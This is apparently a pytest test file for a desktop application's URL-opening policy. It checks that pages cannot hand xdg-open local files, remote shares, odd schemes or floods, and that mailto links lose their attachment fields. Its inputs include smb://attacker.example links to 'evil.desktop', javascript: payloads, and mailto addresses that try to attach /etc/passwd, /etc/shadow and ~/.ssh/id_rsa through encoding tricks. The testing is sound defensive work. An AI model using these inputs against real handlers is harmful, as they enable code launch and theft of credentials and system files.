"""What a page can get opened outside the application, through the real
xdg-open and the session's recording handler: only addresses a browser or
mail program should get, in their parsed form, and never a flood."""

import json
import math
import os
import pathlib
import time

import pytest

from rig.hosts import APP_HOST
from rig.waiting import wait_until

# The opening limits of the build: a burst of this many, then one a second,
# and never more open services running at once than this.
BURST = 5
MAX_RUNNING = 8


def start(rig):
    app = rig.launch_product()
    load = rig.world.wait_for_beacon(event="load", host=APP_HOST, timeout=90)
    return app, load


def page(rig, script, timeout=30):
    return rig.world.eval(script, host=APP_HOST, timeout=timeout)


def assert_page_stayed(rig, load):
    assert page(rig, "[__rig.doc, location.href, history.length]") == [
        load["doc"], load["href"], load["historyLength"]]


def openers_running(app):
    """The open services the application has started and not yet reaped: its
    children named "xdg-open" (the script's own subshells have that name too,
    but another parent)."""
    count = 0
    for pid in app.tree():
        try:
            stat = pathlib.Path(f"/proc/{pid}/stat").read_text()
        except OSError:
            continue
        name = stat[stat.index("(") + 1:stat.rindex(")")]
        parent = int(stat[stat.rindex(")") + 2:].split()[1])
        count += name == "xdg-open" and parent == app.pid
    return count


# Sub-frames, sandboxed data: frames among them, ask for local files, remote
# shares and other schemes; each frame tells the page once it has asked.
# Then the page itself asks for a share, and last for an address that does
# leave: written with stray line ends, it must arrive in its parsed form.
HOSTILE_REQUESTS = r"""new Promise((resolve) => {
    const asked = [
        // A sandboxed data: frame routing a plain local path, and its file: form.
        "veltrano-open:/home/user/Downloads/evil.desktop",
        "veltrano-open:file%3A%2F%2F%2Fhome%2Fuser%2FDownloads%2Fevil.desktop",
        "veltrano-open:" + encodeURIComponent("smb://attacker.example/share/evil.desktop"),
        // Refused navigations of a frame, whose addresses are not to be opened.
        "smb://attacker.example/share/evil.desktop",
        "file:///home/user/Downloads/evil.desktop",
        "ftp://outside.example/file.txt",
        "view-source:https://outside.example/",
        "made-up-scheme:https://outside.example/",
        "veltrano-open:" + encodeURIComponent("javascript:alert(1)"),
    ];
    let told = 0;
    addEventListener("message", (event) => {
        if (event.data !== "asked" || ++told < asked.length) return;
        setTimeout(() => { location.href = "smb://attacker.example/share/top.desktop"; }, 300);
        setTimeout(() => {
            location.href = "veltrano-open:" +
                encodeURIComponent("\nhttps://outside.example/opened?q=a+b#top\r\n");
        }, 900);
    });
    for (const address of asked) {
        const frame = document.createElement("iframe");
        frame.sandbox = "allow-scripts";
        frame.src = "data:text/html," + encodeURIComponent(
            "<script>location.href = " + JSON.stringify(address) +
            "; parent.postMessage('asked', '*');</" + "script>");
        document.body.append(frame);
    }
    resolve(asked.length);
})"""


def test_only_listed_addresses_leave_in_their_parsed_form(rig, product):
    app, load = start(rig)
    assert page(rig, HOSTILE_REQUESTS) == 9
    # The last request comes after every other one has been put to the policy.
    assert rig.opener.wait_opened(1, timeout=30) == ["https://outside.example/opened?q=a+b#top"]
    time.sleep(1.0)  # anything let through earlier would have reached the handler by now
    assert rig.opener.opened() == ["https://outside.example/opened?q=a+b#top"]
    assert_page_stayed(rig, load)
    assert rig.world.requests_to("outside.example") == []
    assert app.stderr().strip() == "", "dropped without a trace"


# The program sets drawing defaults for itself and WebKit's helpers on a
# machine without a GPU; the browser it opens an address in gets the
# environment the user started the program with.
@pytest.mark.parametrize("user, expected", [
    ({}, {}),
    ({"GSK_RENDERER": "ngl", "GDK_DEBUG": "misc"}, {"GSK_RENDERER": "ngl", "GDK_DEBUG": "misc"}),
], ids=["program-defaults", "user-choices"])
def test_the_opened_program_gets_the_users_environment(rig, product, user, expected):
    app = rig.launch_product(**user)
    rig.world.wait_for_beacon(event="load", host=APP_HOST, timeout=90)
    page(rig, "location.href = 'veltrano-open:' + "
              "encodeURIComponent('https://outside.example/environment'); null")
    assert rig.opener.wait_opened(1) == ["https://outside.example/environment"]
    assert rig.opener.starts()[0]["env"] == expected


# A thousand frames, each routing an address of its own. Each frame costs
# the web process a round trip to the application, so they are added a few
# at a time: the page keeps answering between batches, and what is measured
# is the application's answer, not the page's own long task.
FLOOD = """(() => {
    let added = 0;
    function batch() {
        for (let i = 0; i < 5 && added < 1000; i++, added++) {
            const frame = document.createElement("iframe");
            frame.src = "veltrano-open:" +
                encodeURIComponent("https://outside.example/flood/" + added);
            document.body.append(frame);
        }
        if (added < 1000) setTimeout(batch, 10);
    }
    batch();
    return null;
})()"""
FRAMES = "document.querySelectorAll('iframe').length"

# The fault this guards against is a window that stops answering for
# minutes while hundreds of open services run. An evaluation's round trip
# crosses the test's server, the network and web processes and the page's
# event loop, and every frame the page adds waits for an answer from the
# application; on a shared 2-core machine under a load of twenty, round
# trips of 10 to 20 seconds were measured while the application itself used
# about a second of processor time for 400 frames: scheduling, not work. An
# unloaded machine answers well within a second; this bound only keeps such
# a machine from failing the test and still tells seconds from minutes. The
# figures are printed for the record.
ROUND_TRIP_BOUND = 30.0


def cpu_seconds(pid):
    stat = pathlib.Path(f"/proc/{pid}/stat").read_text()
    fields = stat[stat.rindex(")") + 2:].split()
    return (int(fields[11]) + int(fields[12])) / os.sysconf("SC_CLK_TCK")


def test_a_flood_of_routed_frames_opens_a_few_and_the_window_keeps_answering(rig, product):
    app, load = start(rig)
    cpu_before = cpu_seconds(app.pid)
    idle = []
    for _ in range(5):
        asked = time.monotonic()
        page(rig, "1")
        idle.append(time.monotonic() - asked)

    flood_started = time.monotonic()
    page(rig, FLOOD)
    round_trips, most_running, frames = [], 0, 0
    # Until every frame has asked, and a few seconds more.
    settled = None
    while settled is None or time.monotonic() < settled + 3:
        asked = time.monotonic()
        frames = page(rig, FRAMES, timeout=120)
        round_trips.append(time.monotonic() - asked)
        most_running = max(most_running, openers_running(app))
        if frames == 1000 and settled is None:
            settled = time.monotonic()
        assert time.monotonic() - flood_started < 300, f"only {frames} frames after 5 minutes"
        time.sleep(0.1)
    observed = time.monotonic() - flood_started
    cpu_used = cpu_seconds(app.pid) - cpu_before
    # Handlers started late on a loaded machine still count.
    rig.opener.wait_opened(BURST, timeout=30)
    opened = rig.opener.opened()
    print(f"\nevaluation round trip idle: max {max(idle) * 1000:.0f} ms; during the flood: "
          f"max {max(round_trips) * 1000:.0f} ms over {len(round_trips)} evaluations "
          f"({settled - flood_started:.1f} s to add the frames); "
          f"opened {len(opened)} in {observed:.1f} s; at most {most_running} xdg-open at once; "
          f"the application used {cpu_used:.1f} s of processor time")

    assert max(round_trips) < ROUND_TRIP_BOUND
    # The burst, then at most one a second for as long as the flood was watched.
    assert BURST <= len(opened) <= BURST + math.ceil(observed)
    assert all(address.startswith("https://outside.example/flood/") for address in opened)
    assert len(set(opened)) == len(opened)
    assert most_running <= MAX_RUNNING
    assert_page_stayed(rig, load)

    # Once the flood has passed, a person's click opens as before.
    time.sleep(1.5)
    page(rig, "setTimeout(() => { location.href = 'veltrano-open:' + "
              "encodeURIComponent('https://outside.example/after'); }, 300), null")
    wait_until(lambda: rig.opener.opened()[-1:] == ["https://outside.example/after"], 30,
               "the address after the flood to open", rig.opener.opened)


# A sandboxed data: frame with no gesture sends the mail program an address
# that asks for local files as attachments; each row is the address the frame
# writes and what the mail program may get.
MAIL_ROWS = [
    ("mailto:victim@outside.example?attach=/etc/passwd", "mailto:victim@outside.example"),
    ("mailto:victim@outside.example?attachment=file:///root/.ssh/id_rsa&subject=Hi",
     "mailto:victim@outside.example?subject=Hi"),
    ("mailto:victim@outside.example?ATTACH=%2Fetc%2Fshadow&Body=Hello",
     "mailto:victim@outside.example?body=Hello"),
    ("mailto:victim@outside.example?subject=Hi?attach=/etc/passwd",
     "mailto:victim@outside.example?subject=Hi%3Fattach%3D%2Fetc%2Fpasswd"),
    ("mailto:victim@outside.example?cc=c@outside.example&amp;attach=/etc/passwd",
     "mailto:victim@outside.example?cc=c@outside.example"),
    ("mailto:victim@outside.example?%61ttach=/etc/passwd&to=b@outside.example#x",
     "mailto:victim@outside.example?to=b@outside.example"),
]

MAIL_FROM_FRAME = r"""(address) => {
    const frame = document.createElement("iframe");
    frame.sandbox = "allow-scripts";
    frame.src = "data:text/html," + encodeURIComponent(
        "<script>location.href = " + JSON.stringify(address) + ";</" + "script>");
    document.body.append(frame);
    return true;
}"""


def test_a_mail_address_reaches_the_mail_program_without_attachment_fields(rig, product):
    app, load = start(rig)
    # One at a time, and after the burst one a second, so that the opening
    # limits never drop a row.
    for count, (written, _) in enumerate(MAIL_ROWS, start=1):
        if count > BURST:
            time.sleep(1.1)
        assert page(rig, f"({MAIL_FROM_FRAME})({json.dumps(written)})") is True
        rig.opener.wait_opened(count, timeout=30)
    time.sleep(0.5)
    assert rig.opener.opened() == [handed for _, handed in MAIL_ROWS]
    assert_page_stayed(rig, load)
